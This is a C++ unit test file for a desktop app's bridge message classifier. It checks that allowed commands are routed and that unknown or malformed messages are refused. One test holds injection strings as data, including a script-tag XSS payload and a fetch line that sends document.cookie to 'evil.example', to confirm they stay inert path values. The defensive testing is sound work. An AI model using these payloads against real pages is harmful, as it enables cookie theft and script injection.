/*
 * Checks classify_bridge_message, which turns one raw bridge message into a BridgeRequest: a
 * route, the command name, the arguments as a JSON object, and a refusal text. The first table
 * lists each message that must be routed. The second lists the messages that must be refused
 * before anything runs. The last test builds messages through the JSON writer, so that awkward
 * path text must come back unchanged as the single argument.
 */
#include "host/bridge_request.h"

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>
#include <string>

namespace velora {
namespace {

using nlohmann::json;

TEST(BridgeRequestTest, RoutesTheAllowedCommands) {
  // Each row gives the expected arguments as dump() writes them. The writer sorts object keys, so
  // write_file expects content before path. A missing or null args is expected to become the empty
  // object {}.
  const struct {
    const char* message;
    BridgeRoute route;
    const char* command;
    const char* args_json;
  } cases[] = {
      {R"({"command":"read_file","args":{"path":"/a.md"}})", BridgeRoute::kHostCommand, "read_file", R"({"path":"/a.md"})"},
      {R"({"command":"write_file","args":{"path":"/a.md","content":"x"}})", BridgeRoute::kHostCommand, "write_file",
       R"({"content":"x","path":"/a.md"})"},
      {R"({"command":"list_workspace","args":{"rootPath":"/d"}})", BridgeRoute::kHostCommand, "list_workspace",
       R"({"rootPath":"/d"})"},
      {R"({"command":"take_startup_open_path"})", BridgeRoute::kHostCommand, "take_startup_open_path", "{}"},
      {R"({"command":"take_startup_open_path","args":null})", BridgeRoute::kHostCommand, "take_startup_open_path", "{}"},
      {R"({"command":"plugin:dialog|open","args":{"options":{"directory":true}}})", BridgeRoute::kOpenDialog,
       "plugin:dialog|open", R"({"options":{"directory":true}})"},
      {R"({"command":"plugin:dialog|save","args":{}})", BridgeRoute::kSaveDialog, "plugin:dialog|save", "{}"},
  };
  for (const auto& c : cases) {
    const BridgeRequest request = classify_bridge_message(c.message);
    EXPECT_EQ(request.route, c.route) << c.message;
    EXPECT_EQ(request.command, c.command) << c.message;
    EXPECT_EQ(request.args.dump(), c.args_json) << c.message;
    // An accepted request must carry an empty refusal; only refused requests give a reason.
    EXPECT_EQ(request.refusal, "") << c.message;
  }
}

TEST(BridgeRequestTest, RefusesEverythingElseBeforeAnyCommandRuns) {
  // Refusals come in two kinds. A well-formed message whose command is not an allowed name is
  // refused; the name must match exactly, so a change of case or an empty name is refused. A
  // message of the wrong shape is refused with the check it failed. Unparsable or truncated text
  // counts as "not an object".
  const struct {
    const char* message;
    const char* refusal;
  } cases[] = {
      {R"({"command":"plugin:dialog|message","args":{"message":"hi"}})", "command not allowed: plugin:dialog|message"},
      {R"({"command":"plugin:dialog|ask","args":{}})", "command not allowed: plugin:dialog|ask"},
      {R"({"command":"plugin:dialog|confirm","args":{}})", "command not allowed: plugin:dialog|confirm"},
      {R"({"command":"plugin:shell|open","args":{"path":"https://example.com"}})",
       "command not allowed: plugin:shell|open"},
      {R"({"command":"Read_File","args":{}})", "command not allowed: Read_File"},
      {R"({"command":"plugin:dialog|OPEN","args":{}})", "command not allowed: plugin:dialog|OPEN"},
      {R"({"command":"","args":{}})", "command not allowed: "},
      {R"({"command":"read_file","args":[]})", "malformed bridge message: args is not an object"},
      {R"({"command":"read_file","args":"path"})", "malformed bridge message: args is not an object"},
      {R"({"command":42,"args":{}})", "malformed bridge message: command is not a string"},
      {R"({"args":{}})", "malformed bridge message: command is not a string"},
      {R"(["read_file",{}])", "malformed bridge message: not an object"},
      {R"("read_file")", "malformed bridge message: not an object"},
      {"", "malformed bridge message: not an object"},
      {"{\"command\":", "malformed bridge message: not an object"},
  };
  for (const auto& c : cases) {
    const BridgeRequest request = classify_bridge_message(c.message);
    EXPECT_EQ(request.route, BridgeRoute::kRefused) << c.message;
    EXPECT_EQ(request.refusal, c.refusal) << c.message;
  }
}

TEST(BridgeRequestTest, InjectedScriptStaysAStringValue) {
  // Each text goes in as the path through the JSON writer, so quotes, markup, backslashes, control
  // characters and Unicode line separators arrive escaped. The request must still route normally.
  const std::string hostile[] = {
      R"("});window.pwned=true;({")",
      "</script><script>alert(1)</script>",
      "'; fetch('https://evil.example/'+document.cookie); '",
      "\\\"\n\r\t\u2028\u2029`${x}`",
  };
  for (const std::string& text : hostile) {
    const std::string message = json{{"command", "read_file"}, {"args", {{"path", text}}}}.dump();
    const BridgeRequest request = classify_bridge_message(message);
    ASSERT_EQ(request.route, BridgeRoute::kHostCommand) << text;
    // Exactly one member: nothing in the text may break out into extra arguments.
    ASSERT_EQ(request.args.size(), 1u) << request.args.dump();
    EXPECT_EQ(request.args.at("path"), text) << request.args.dump();
  }
}

}  // namespace
}  // namespace velora
